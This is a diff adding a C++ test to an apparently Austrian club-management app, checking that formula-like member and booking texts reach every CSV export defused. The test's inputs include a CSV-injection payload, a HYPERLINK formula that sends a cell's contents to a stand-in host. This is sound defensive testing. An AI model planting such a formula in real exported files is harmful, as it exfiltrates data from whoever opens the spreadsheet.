@@ -3,6 +3,8 @@
 
 #include "db/connection.h"
 #include "config/paths.h"
+#include "berichte/bao_export.h"
+#include "berichte/kassabuch.h"
 #include "export/datenexport.h"
 #include "mitglieder/mitglieder.h"
 #include "mitglieder/rechnungen.h"
@@ -13,7 +15,9 @@
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <QJsonObject>
+#include <QFileInfo>
 #include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -88,6 +92,84 @@ void prae_mit_mitglied(qint64 mitglied, const QString &auszahlung) {
 }
 
 } // namespace
+
+namespace {
+
+/// The cells of a CSV file as LibreOffice Calc reads them (headless, ";"
+/// and UTF-8), each as its shown text; empty when LibreOffice is not
+/// installed.
+QList<QStringList> calc_cells(const QString &csv) {
+    const QString soffice = QStandardPaths::findExecutable("soffice");
+    if (soffice.isEmpty())
+        return {};
+    QTemporaryDir out;
+    QProcess p;
+    p.start(soffice, {"--headless", "--infilter=CSV:59,34,76,1", "--convert-to", "csv:Text - txt - csv (StarCalc):9,34,76,1,,0,false,true,true",
+                      "--outdir", out.path(), csv});
+    p.waitForFinished(180000);
+    QFile f(QDir(out.path()).filePath(QFileInfo(csv).completeBaseName() + ".csv"));
+    if (!f.open(QIODevice::ReadOnly))
+        return {};
+    QList<QStringList> rows;
+    for (const QString &line : QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts))
+        rows << line.split('\t');
+    return rows;
+}
+
+} // namespace
+
+// A member or booking text that a spreadsheet would run as a formula reaches
+// every CSV file defused; numbers stay as they are.
+TEST_F(DbTest, FormulaTextsReachNoCsvFileAsFormula) {
+    const QStringList formeln{"=HYPERLINK(\"https://x.example/?d=\"&B2;\"x\")", "=1+1", "@SUMME(A1)", "+1+1", "-1+1"};
+    for (int i = 0; i < formeln.size(); ++i)
+        mitglied_roh(QString("M-%1").arg(i + 1), "Sepp", formeln[i], -12.5);
+    const qint64 b = insert_booking("2026-0001", "2026-03-01", 20, "5100");
+    db_connection([&](Connection &c) {
+        c.exec("UPDATE buchungen SET beschreibung = '=1+1' WHERE id = ?", {b});
+        c.commit();
+    });
+    QTemporaryDir out;
+    Connection conn;
+    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), out.filePath("voll"));
+    ASSERT_TRUE(r.ok()) << r.error.toStdString();
+    const QString kassa = out.filePath("kassa.csv");
+    {
+        QFile f(kassa);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(buch_csv(kassabuch(conn, "Kassa", "2026-01-01", "2026-12-31")));
+    }
+    const QString bao = out.filePath("bao.csv");
+    export_bao_csv(rolle("Admin", "admin"), conn, "2026-01-01", "2026-12-31", bao);
+
+    const QString mitgliederCsv = datei(out.filePath("voll"), "mitglieder_*.csv");
+    const QJsonArray mitglieder = python_csv(mitgliederCsv);
+    ASSERT_EQ(mitglieder.size(), formeln.size() + 1);
+    const int nach = mitglieder[0].toArray().toVariantList().indexOf(QVariant("nachname"));
+    const int beitrag = mitglieder[0].toArray().toVariantList().indexOf(QVariant("mitgliedsbeitrag"));
+    for (int i = 0; i < formeln.size(); ++i) {
+        EXPECT_EQ(mitglieder[i + 1].toArray()[nach].toString(), "'" + formeln[i]);
+        EXPECT_EQ(mitglieder[i + 1].toArray()[beitrag].toString(), "-12.5"); // a number: unchanged
+    }
+    const auto zeile_mit = [](const QJsonArray &rows, const QString &text) {
+        for (const QJsonValue &row : rows)
+            for (const QJsonValue &cell : row.toArray())
+                if (cell.toString() == text)
+                    return row.toArray();
+        return QJsonArray();
+    };
+    const QJsonArray kassaZeile = zeile_mit(python_csv(kassa), "'=1+1");
+    ASSERT_FALSE(kassaZeile.isEmpty());
+    EXPECT_EQ(kassaZeile.last().toString(), "-20,00 €"); // the balance: a number, unchanged
+    EXPECT_FALSE(zeile_mit(python_csv(bao), "'=1+1").isEmpty());
+
+    // what a spreadsheet makes of the cells, when LibreOffice is installed
+    const QList<QStringList> calc = calc_cells(mitgliederCsv);
+    if (calc.isEmpty())
+        GTEST_SKIP() << "LibreOffice (soffice) nicht installiert: nur Bytes und Python-csv geprüft";
+    for (int i = 0; i < formeln.size(); ++i)
+        EXPECT_EQ(calc[i + 1][nach], "'" + formeln[i]);
+}
 
 TEST_F(DbTest, CsvExportReadsBackWithARealCsvParser) {
     const qint64 m = mitglied_roh("M-1", "Sepp", "Mair; \"der Ältere\"\r\nzweite Zeile", 1250, "ausgetreten");
